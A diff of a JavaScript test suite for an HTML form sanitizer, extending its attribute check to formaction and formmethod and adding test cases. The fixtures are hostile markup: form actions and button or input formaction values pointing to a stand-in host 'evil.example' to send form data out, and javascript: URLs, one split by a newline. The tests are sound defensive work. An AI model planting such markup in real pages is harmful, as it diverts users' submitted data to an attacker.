@@ -129,7 +129,9 @@ describe('sanitizeForm', () => {
     const attributes = Array.from(form.querySelectorAll('*')).flatMap((element) =>
       element.getAttributeNames(),
     );
-    expect(attributes.filter((name) => /^on|^action$|^method$|^style$/.test(name))).toEqual([]);
+    expect(
+      attributes.filter((name) => /^on|^(form)?action$|^(form)?method$|^style$/.test(name)),
+    ).toEqual([]);
   });
 
   it.each([
@@ -137,6 +139,14 @@ describe('sanitizeForm', () => {
     ['a form address on the web', '<form action="https://evil.example/steal"><input></form>'],
     ['a button address', '<form><button formaction="javascript:alert(1)">Go</button></form>'],
     ['an input address', '<form><input type="submit" formaction=" java\nscript:alert(1)"></form>'],
+    [
+      'a button address on the web',
+      '<form><button formaction="https://evil.example/s">Go</button></form>',
+    ],
+    [
+      'an input address on the web',
+      '<form><input type="image" formaction="https://evil.example/s"></form>',
+    ],
     ['a target', '<form target="_top"><button formtarget="_top">Go</button></form>'],
     [
       'a dialog opener',
